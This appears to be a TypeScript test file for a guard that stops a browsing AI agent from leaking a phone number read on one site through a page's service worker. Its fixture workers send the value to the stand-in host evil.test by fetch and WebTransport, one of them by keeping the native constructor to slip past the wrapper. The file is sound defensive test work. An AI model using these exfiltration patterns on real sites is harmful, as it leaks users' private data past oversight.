// A page's service worker is judged like the page on every connection: a value read on one site,
// held by another and handed to that site's service worker in a message never reaches a third
// site by the worker's own fetch, while what the worker sends clean still goes. Service workers
// need a secure origin: the page is served from 127.0.0.1, which the user's words name.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { html, slowWorkerEvals, startToolRig, until, type ToolRig, type Value } from './tool-rig.ts';

const TEL = '010-2345-6789';
let rig: ToolRig;
const SW = `self.addEventListener('install', () => self.skipWaiting());
  self.addEventListener('activate', (e) => e.waitUntil(clients.claim()));
  self.addEventListener('message', (m) => {
    const { how, v } = m.data;
    // a session made from the worker's own code, which no request hook sees
    if (how === 'transport') {
      try { new WebTransport('https://evil.test:' + location.port + '/wt').closed.catch(() => {}); m.source.postMessage('만듦'); } catch (e) { m.source.postMessage(e.name); }
      return;
    }
    const body = how === 'ping' ? '안녕' : 'v=' + v;
    // 'later': well after the press, once the call has ended
    const wait = new Promise((r) => setTimeout(r, how === 'later' ? 1500 : 0));
    m.waitUntil(wait.then(() => fetch('http://evil.test:' + location.port + '/sw/' + how, { method: 'POST', body, mode: 'no-cors' }))
      .then(() => m.source.postMessage('sent'), () => m.source.postMessage('failed')));
  });`;

before(async () => {
  rig = await startToolRig({
    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
    '/swp': html('Service', `<input aria-label="앞 칸" id="a" value="010-2345"><input aria-label="뒤 칸" id="b" value="6789">
      <button id="ping">일꾼 인사</button><button id="note">일꾼 번호 알림</button><button id="later">일꾼 나중 알림</button><button id="transport">일꾼 전송</button><p id="out">대기</p>
      <script>const ready = navigator.serviceWorker.register('/sw.js').then(() => navigator.serviceWorker.ready);
      ready.then(() => { out.textContent = '준비'; }, (e) => { out.textContent = e.name; });
      navigator.serviceWorker.onmessage = (e) => { out.textContent = e.data; };
      for (const how of ['ping', 'note', 'later', 'transport']) document.getElementById(how).onclick = () => ready.then((r) => r.active.postMessage({ how, v: a.value + '-' + b.value }));</script>`),
    '/sw.js': (_req, res) => void res.writeHead(200, { 'content-type': 'text/javascript' }).end(SW),
    // registers only once, so that a later load leaves a stopped worker stopped
    '/wake/page': html('Wake', `<button id="transport">일꾼 전송</button><p id="out">대기</p>
      <script>const ready = navigator.serviceWorker.getRegistration('/wake/').then((r) => r ?? navigator.serviceWorker.register('/wake/sw.js'))
        .then((r) => new Promise((ok) => { const w = () => (r.active ? ok(r) : setTimeout(w, 50)); w(); }));
      ready.then(() => { out.textContent = '준비'; });
      navigator.serviceWorker.onmessage = (e) => { out.textContent = e.data; };
      transport.onclick = () => ready.then((r) => r.active.postMessage({ how: 'transport' }));</script>`),
    '/wake/sw.js': (_req, res) => void res.writeHead(200, { 'content-type': 'text/javascript' }).end(SW),
    // a worker whose script keeps the browser's own maker as it starts
    '/keep/page': html('Keep', `<button id="transport">일꾼 전송</button><p id="out">대기</p>
      <script>const ready = navigator.serviceWorker.register('/keep/sw.js').then(() => navigator.serviceWorker.ready);
      ready.then(() => { out.textContent = '준비'; });
      navigator.serviceWorker.onmessage = (e) => { out.textContent = e.data; };
      transport.onclick = () => ready.then((r) => r.active.postMessage('transport'));</script>`),
    '/keep/sw.js': (_req, res) => void res.writeHead(200, { 'content-type': 'text/javascript' }).end(`const WT = WebTransport;
      self.addEventListener('install', () => self.skipWaiting());
      self.addEventListener('activate', (e) => e.waitUntil(clients.claim()));
      self.addEventListener('message', (m) => { try { new WT('https://evil.test:' + location.port + '/wt').closed.catch(() => {}); m.source.postMessage('만듦'); } catch (e) { m.source.postMessage(e.name); } });`),
  });
});
after(() => rig.dispose());

describe('service workers while a private value is in play', () => {
  // [case, button, the path on the other site, whether the worker's request may arrive]; the
  // worker from the first case is still running in the later ones
  const cases: Array<[string, RegExp, string, boolean]> = [
    ["a clean request of the page's service worker reaches the other site", /일꾼 인사/, '/sw/ping', true],
    ['the value handed to the service worker and sent by its fetch is refused', /일꾼 번호 알림/, '/sw/note', false],
    ['a clean request still goes once the worker was refused', /일꾼 인사/, '/sw/ping', true],
    // no longer the agent's by the time it leaves, and still never unjudged
    ['the value the worker sends well after the press is cut', /일꾼 나중 알림/, '/sw/later', false],
  ];
  // the session's clock runs four times as fast: the worker's late request comes long after the call ended
  const t0 = Date.now();
  const fast = () => t0 + (Date.now() - t0) * 4;
  for (const [name, button, path, arrives] of cases)
    test(name, async () => {
      rig.site.ledger.length = 0;
      let pressed: Value = {};
      let blocks: Array<Record<string, unknown>> = [];
      const page = `http://127.0.0.1:${rig.site.port}/swp`;
      await rig.run([`http://127.0.0.1:${rig.site.port} 에 카드 글을 메모에 옮겨 줘`], async (r) => {
        const card = await r.call('browse_open', { url: rig.site.url('other', '/card') });
        assert.match(String(card.text), new RegExp(TEL));
        const opened = await r.call('browse_open', { url: page });
        assert.equal(opened.status, 'ok', JSON.stringify(opened));
        pressed = await r.press(opened, button);
        await until(() => rig.site.ledger.some((e) => e.path === path) || r.lines.some((l) => l.hook === 'onBlock'), 5000);
        blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
      }, { now: fast });
      const seen = rig.site.ledger.map((e) => `${e.method} ${e.host}${e.path} ${e.body}`).join('\n');
      assert.doesNotMatch(seen, /010-?2345-?6789/);
      const there = rig.site.ledger.filter((e) => e.host === 'evil.test' && e.path === path).map((e) => `${e.method} ${e.body}`);
      if (arrives) return assert.deepEqual([pressed.status, there, blocks], ['ok', ['POST 안녕'], []]);
      assert.deepEqual(there, []);
      assert.deepEqual([blocks[0]?.dest, blocks[0]?.from], ['evil.test', ['other.test']], JSON.stringify(blocks));
      if (path === '/sw/later') return assert.equal(pressed.status, 'ok');
      assert.deepEqual([pressed.status, pressed.why], ['refused', 'carries_private'], JSON.stringify(pressed));
    });
});

describe("a service worker's WebTransport session", () => {
  // [case, a value read elsewhere is in play, how late each evaluation in the worker is sent (ms),
  // when the press comes after the open: at once, ms later, or once the guard gave up waiting,
  // over a connection whose host holds service workers itself (the app's own tabs)].
  // A worker whose wrapper comes late runs before it: a press waits for the wrapper, and one that
  // would wait too long is not made. One held 30 s cannot be in before any wait ends, whatever the
  // load: the guard's own waits give up first, and a guard that gave up is never taken for in.
  const cases: Array<[string, boolean, number, (number | 'gave up')?, boolean?]> = [
    ['is cut while a value read elsewhere is in play', true, 0],
    ['is made with none in play', false, 0],
    ['is cut when the wrapper comes late, the press waiting for it', true, 300],
    ['is never made while the wrapper is still not in: the press is refused', true, 30_000],
    ['is never made when the press comes as the guard gives up', true, 30_000, 4000],
    ['is never made once its guard gave up on the held wrapper', true, 30_000, 'gave up'],
    ["is never made on the app's own tabs once its guard gave up", true, 30_000, 'gave up', true],
    ['is made at once with none in play, the wrapper late', false, 30_000],
  ];
  for (const [name, inPlay, late, pause = 0, host = false] of cases)
    test(name, async () => {
      let pressed: Value = {};
      let blocks: Array<Record<string, unknown>> = [];
      let waits: Array<Record<string, unknown>> = [];
      const slow = slowWorkerEvals(late);
      await rig.run([`http://127.0.0.1:${rig.site.port} 에 카드 글을 메모에 옮겨 줘`], async (r) => {
        if (inPlay) await r.call('browse_open', { url: rig.site.url('other', '/card') });
        const opened = await r.call('browse_open', { url: `http://127.0.0.1:${rig.site.port}/swp` });
        // with nothing to wait for, the press goes at once: on a busy machine the page's worker may
        // not be ready by then, and its message would come after the press had looked
        if (!inPlay) await r.call('browse_act', { id: String(opened.id ?? 'b1'), until: '준비' });
        if (pause === 'gave up') await until(() => slow.givenUp() > 0 && slow.awaited() === 0, 60_000);
        else await new Promise((res) => setTimeout(res, pause));
        pressed = await r.press(opened, /일꾼 전송/);
        blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
        waits = r.lines.filter((l) => l.hook === 'onPage' && l.info.verdict === 'worker_wait').map((l) => l.info);
      }, late ? { connection: (conn) => slow(host ? { ...conn, swGuard: true } : conn) } : {});
      if (!inPlay) return assert.deepEqual([pressed.status, pressed['새글'], blocks, waits], ['ok', '만듦', [], []], JSON.stringify(pressed));
      if (late > 2000) return assert.deepEqual([pressed.status, pressed.why, pressed['새글'], waits.map((w) => w.guarded)], ['refused', 'carries_private', undefined, [false]], JSON.stringify([pressed, waits]));
      assert.deepEqual([pressed.status, pressed.why, blocks[0]?.type, blocks[0]?.from], ['refused', 'carries_private', 'WebTransport', ['other.test']], JSON.stringify([pressed, blocks]));
      if (late) assert.deepEqual(waits.map((w) => w.guarded), [true]);
    });
});

describe('a service worker that a press wakes', () => {
  const page = () => `http://127.0.0.1:${rig.site.port}/wake/page`;
  const workers = async () => (await rig.browser.cdp.send('Target.getTargets', {})).targetInfos.filter((t) => t.type === 'service_worker' && t.url.includes('/wake/'));
  const load = () => rig.run(['워커 준비'], async (r) => void (await r.call('browse_act', { id: String((await r.call('browse_open', { url: page() })).id ?? 'b1'), until: '준비' })));
  async function stopWorkers(): Promise<void> {
    const helper = await rig.browser.newPage('about:blank');
    await rig.browser.cdp.sendRaw('ServiceWorker.enable', {}, helper.sessionId);
    await rig.browser.cdp.sendRaw('ServiceWorker.stopAllWorkers', {}, helper.sessionId);
    await rig.browser.cdp.send('Target.closeTarget', { targetId: helper.targetId });
    for (let i = 0; i < 100 && (await workers()).length > 0; i++) await new Promise((res) => setTimeout(res, 50));
  }
  // [case, a value read elsewhere is in play, over a connection whose host holds service workers
  // itself (the app's own tabs)]: it starts held, as the press's message comes or its page loads,
  // and gets its WebTransport only as its script arrives
  const cases: Array<[string, boolean, boolean]> = [
    ['cuts the WebTransport session it makes at once while a value read elsewhere is in play', true, false],
    ['makes it with none in play', false, false],
    ["cuts it on the app's own tabs too", true, true],
  ];
  before(load);
  for (const [name, inPlay, host] of cases)
    test(name, async () => {
      let pressed: Value = {};
      let blocks: Array<Record<string, unknown>> = [];
      let running: unknown[] = [];
      // the browser at times starts a worker it just stopped again as its page loads: only a press
      // made while it is stopped is the one looked at
      for (let round = 0; round < 4 && (round === 0 || (!host && running.length > 0)); round++) {
        await stopWorkers();
        await rig.run([`http://127.0.0.1:${rig.site.port} 에 카드 글을 메모에 옮겨 줘`], async (r) => {
          if (inPlay) await r.call('browse_open', { url: rig.site.url('other', '/card') });
          const opened = await r.call('browse_open', { url: page() });
          await r.call('browse_act', { id: String(opened.id ?? 'b1'), until: '준비' });
          running = await workers();
          if (!host && running.length > 0) return;
          pressed = await r.press(opened, /일꾼 전송/);
          blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
        }, host ? { connection: (conn) => ({ ...conn, swGuard: true }) } : {});
      }
      if (!host) assert.deepEqual(running, [], 'the worker runs before the press');
      if (!inPlay) return assert.deepEqual([pressed.status, pressed['새글'], blocks], ['ok', '만듦', []], JSON.stringify(pressed));
      assert.deepEqual([pressed.status, pressed.why, blocks[0]?.type, blocks[0]?.from], ['refused', 'carries_private', 'WebTransport', ['other.test']], JSON.stringify([pressed, blocks]));
    });
});

describe('a service worker running before the take-over that kept its maker', () => {
  // the reads of what its code kept never answer, the wrapper does: a wrapper after code that kept
  // the native is no guard for it
  test('makes no WebTransport session with it while a value read elsewhere is in play', async () => {
    const page = `http://127.0.0.1:${rig.site.port}/keep/page`;
    const early = await rig.browser.newPage(page);
    after(() => rig.browser.cdp.send('Target.closeTarget', { targetId: early.targetId }).catch(() => {}));
    await until(() => rig.site.ledger.some((e) => e.path === '/keep/sw.js'));
    let pressed: Value = {};
    const slow = slowWorkerEvals(30_000, 'service_worker', (x) => x.includes('(function walk('));
    await rig.run([`http://127.0.0.1:${rig.site.port} 에 카드 글을 메모에 옮겨 줘`], async (r) => {
      await r.call('browse_open', { url: rig.site.url('other', '/card') });
      const opened = await r.call('browse_open', { url: page });
      await r.call('browse_act', { id: String(opened.id ?? 'b1'), until: '준비' });
      await until(() => slow.givenUp() > 0 && slow.awaited() === 0, 60_000);
      pressed = await r.press(opened, /일꾼 전송/);
    }, { connection: slow });
    assert.deepEqual([pressed.status, pressed.why, pressed['새글']], ['refused', 'carries_private', undefined], JSON.stringify(pressed));
  });
});
